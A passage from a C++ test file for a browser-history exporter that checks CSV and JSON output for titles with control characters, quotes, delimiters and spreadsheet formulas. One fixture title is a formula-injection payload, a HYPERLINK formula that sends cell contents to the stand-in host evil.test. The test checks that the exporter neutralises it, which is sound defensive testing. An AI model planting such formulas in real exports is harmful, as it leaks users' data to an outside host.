              "    \"time\": \"2026-12-15T05:18:33.779739+01:00\",\n"
              "    \"title\": \"file:///tmp/fixture-docs-b/ohne%20Titel.html\",\n"
              "    \"url\": \"file:///tmp/fixture-docs-b/ohne%20Titel.html\",\n"
              "    \"profile\": \"Default\",\n"
              "    \"current\": false\n"
              "  },\n"
              "  {\n"
              "    \"time\": \"2026-12-15T05:17:30.847149+01:00\",\n"
              "    \"title\": \"Einkaufsliste\",\n"
              "    \"url\": \"file:///tmp/fixture-docs-b/Einkaufsliste.html\",\n"
              "    \"profile\": \"Profile 1\",\n"
              "    \"current\": false\n"
              "  }\n"
              "]"};
  expect_command_bytes(appdata.path(), MAX_LOOKBACK_HOURS, {merged, duplicates, domain});
}

// Control characters, quotes and delimiters in titles, a visit without a
// title, and titles a spreadsheet would run as formulas.
TEST(ExportBytes, SameAsTheScanCommandForAwkwardTitles) {
  TempFolder appdata;
  fs::path root = appdata / "Google" / "Chrome" / "User Data";
  std::int64_t base = chrome_time("2026-07-01 10:00:00");
  test::make_profile(
      root, "Default",
      {{"https://a.example/q?x=1", "Tab\there\nnext; \"q\" \\ \x01 \xC3\xA9\r", base},
       {"https://b.example/", "B;", base + 1000000},
       {"https://c.example/", std::nullopt, base + 2000000},
       {"https://d.example/", "=HYPERLINK(\"https://evil.test/?\"&C3,\"Details\")", base + 3000000},
       {"https://e.example/", "+1;2", base + 4000000},
       {"https://f.example/", "-5", base + 5000000},
       {"https://g.example/", "@SUM(A1)", base + 6000000}});
  View view{
      {},
      "time;title;url;profile;current\r\n"
      "2026-07-01T12:00:06+02:00;'@SUM(A1);https://g.example/;Default;False\r\n"
      "2026-07-01T12:00:05+02:00;'-5;https://f.example/;Default;False\r\n"
      "2026-07-01T12:00:04+02:00;\"'+1;2\";https://e.example/;Default;False\r\n"
      "2026-07-01T12:00:03+02:00;\"'=HYPERLINK(\"\"https://evil.test/?\"\"&C3,\"\"Details\"\")\";"
      "https://d.example/;Default;False\r\n"
      "2026-07-01T12:00:02+02:00;https://c.example/;https://c.example/;Default;False\r\n"
      "2026-07-01T12:00:01+02:00;\"B;\";https://b.example/;Default;False\r\n"
      "2026-07-01T12:00:00+02:00;\"Tab\there\nnext; \"\"q\"\" \\ \x01 \xC3\xA9\";"
      "https://a.example/q?x=1;Default;False\r\n",
      "[\n"
      "  {\n"
      "    \"time\": \"2026-07-01T12:00:06+02:00\",\n"
      "    \"title\": \"@SUM(A1)\",\n"
      "    \"url\": \"https://g.example/\",\n"
      "    \"profile\": \"Default\",\n"
      "    \"current\": false\n"
      "  },\n"
      "  {\n"
      "    \"time\": \"2026-07-01T12:00:05+02:00\",\n"
      "    \"title\": \"-5\",\n"
      "    \"url\": \"https://f.example/\",\n"
      "    \"profile\": \"Default\",\n"
      "    \"current\": false\n"
      "  },\n"
      "  {\n"
      "    \"time\": \"2026-07-01T12:00:04+02:00\",\n"
      "    \"title\": \"+1;2\",\n"
      "    \"url\": \"https://e.example/\",\n"
      "    \"profile\": \"Default\",\n"
      "    \"current\": false\n"
      "  },\n"
      "  {\n"
      "    \"time\": \"2026-07-01T12:00:03+02:00\",\n"
      "    \"title\": \"=HYPERLINK(\\\"https://evil.test/?\\\"&C3,\\\"Details\\\")\",\n"
      "    \"url\": \"https://d.example/\",\n"
      "    \"profile\": \"Default\",\n"
      "    \"current\": false\n"
      "  },\n"
      "  {\n"
      "    \"time\": \"2026-07-01T12:00:02+02:00\",\n"
      "    \"title\": \"https://c.example/\",\n"
      "    \"url\": \"https://c.example/\",\n"
      "    \"profile\": \"Default\",\n"
      "    \"current\": false\n"
      "  },\n"
      "  {\n"
      "    \"time\": \"2026-07-01T12:00:01+02:00\",\n"
      "    \"title\": \"B;\",\n"
      "    \"url\": \"https://b.example/\",\n"
      "    \"profile\": \"Default\",\n"
      "    \"current\": false\n"
      "  },\n"
      "  {\n"
      "    \"time\": \"2026-07-01T12:00:00+02:00\",\n"
      "    \"title\": \"Tab\\there\\nnext; \\\"q\\\" \\\\ \\u0001 \xC3\xA9\",\n"
      "    \"url\": \"https://a.example/q?x=1\",\n"
      "    \"profile\": \"Default\",\n"
      "    \"current\": false\n"
      "  }\n"
      "]"};
  expect_command_bytes(appdata.path(), MAX_LOOKBACK_HOURS, {view});
}

}  // namespace
}  // namespace tabfinch
